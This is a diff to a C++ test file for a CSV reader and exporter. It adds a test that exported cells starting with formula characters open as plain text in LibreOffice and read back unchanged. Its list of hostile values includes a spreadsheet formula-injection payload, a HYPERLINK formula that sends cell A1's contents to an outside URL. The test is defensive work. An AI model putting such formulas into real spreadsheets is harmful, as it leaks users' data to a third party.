@@ -8,6 +8,7 @@
 #include "support/sheet_reading.h"
 #include "support/user_text.h"
 
+#include <QFile>
 #include <QStringDecoder>
 #include <QTemporaryDir>
 
@@ -110,7 +111,10 @@ TEST(CsvQuotedFields, AFieldThatBeginsWithAQuoteIsReadToItsClosingQuote)
          {"a", "b"},
          {{" 1", "z"}}},
         {"the last record without a line break", QStringLiteral("a,b\r\n1,\"x,y\""), {"a", "b"}, {{"1", "x,y"}}},
-        {"extra quoted fields are dropped", QStringLiteral("a\r\n1,\"x\r\ny\",z\r\n2\r\n"), {"a"}, {{"1"}, {"2"}}},
+        {"extra quoted fields widen the table",
+         QStringLiteral("a\r\n1,\"x\r\ny\",z\r\n2\r\n"),
+         {"a", "", ""},
+         {{"1", "x\r\ny", "z"}, {"2", "", ""}}},
         {"a line break inside quotes ends no header", QStringLiteral("\"a\r\nb\""), {}, {}},
     };
     for (const Case& k : cases)
@@ -250,6 +254,55 @@ TEST(CsvQuotedFields, ACsvTheOfficeProgramSavesReadsBackCellForCell)
         ASSERT_FALSE(csv.contains("\r\n"));
         expect_read_back(csv_reader::read_bytes(csv, QStringLiteral("导出.csv")), t);
     }
+}
+
+// Values a spreadsheet program would run, as names and remarks of a list: the
+// export writes them so that LibreOffice shows them as text, and the import
+// reads them back as they were. A "'" that another program wrote before such
+// a value is read away too, one of them only.
+TEST(CsvFormulaGuard, AnExportRunsNothingInTheOfficeProgramAndImportsBackAsItWas)
+{
+    sheet::Table t;
+    t.columns = 3;
+    t.cells = {"序号", "名称", "备注"};
+    const std::vector<std::string> hostile = {"=HYPERLINK(\"http://example.com/?x=\"&A1,\"点我\")",
+                                              "=1+2",
+                                              "+1+2",
+                                              "-1+2",
+                                              "@SUM(1,2)",
+                                              "\t=1+2",
+                                              "\r=1+2",
+                                              "'=1+2",
+                                              "-5",
+                                              "+3.2"};
+    int n = 0;
+    for (const std::string& v : hostile) t.cells.insert(t.cells.end(), {std::to_string(++n), v, "中" + v});
+    const QByteArray written = sheet::encode_csv(t);
+    expect_read_back(csv_reader::read_bytes(written, QStringLiteral("导出.csv")), t);
+
+    const struct {
+        const char* in_file;
+        const char* read;
+    } foreign[] = {{"'=1", "=1"}, {"'+1", "+1"}, {"'-x", "-x"}, {"'@x", "@x"},   {"''=1", "'=1"},
+                   {"'1", "'1"},  {"'x", "'x"},  {"'", "'"},    {"a'=1", "a'=1"}};
+    for (const auto& f : foreign) {
+        const sheet_grid::Grid g = csv_reader::read_bytes(QByteArray("a,b\r\n1,") + f.in_file + "\r\n", QString());
+        ASSERT_TRUE(g.ok()) << g.error.toStdString();
+        EXPECT_EQ(g.rows.at(0, 1), QString::fromUtf8(f.read)) << f.in_file;
+    }
+
+    if (docx::Office::program().isEmpty()) GTEST_SKIP() << "soffice is not installed";
+    QTemporaryDir dir;
+    const QString csv = dir.filePath(QStringLiteral("export.csv"));
+    ASSERT_EQ(sheet::write_file(csv, written), QString());
+    // Flat XML: a cell the program took for a formula carries its formula there.
+    const QString fods = docx::Office::convert(csv, QStringLiteral("fods"), dir.path());
+    ASSERT_FALSE(fods.isEmpty());
+    QFile sheet(fods);
+    ASSERT_TRUE(sheet.open(QIODevice::ReadOnly));
+    const QByteArray content = sheet.readAll();
+    EXPECT_FALSE(content.contains("table:formula")) << content.toStdString();
+    EXPECT_TRUE(content.contains("HYPERLINK"));
 }
 
 }  // namespace
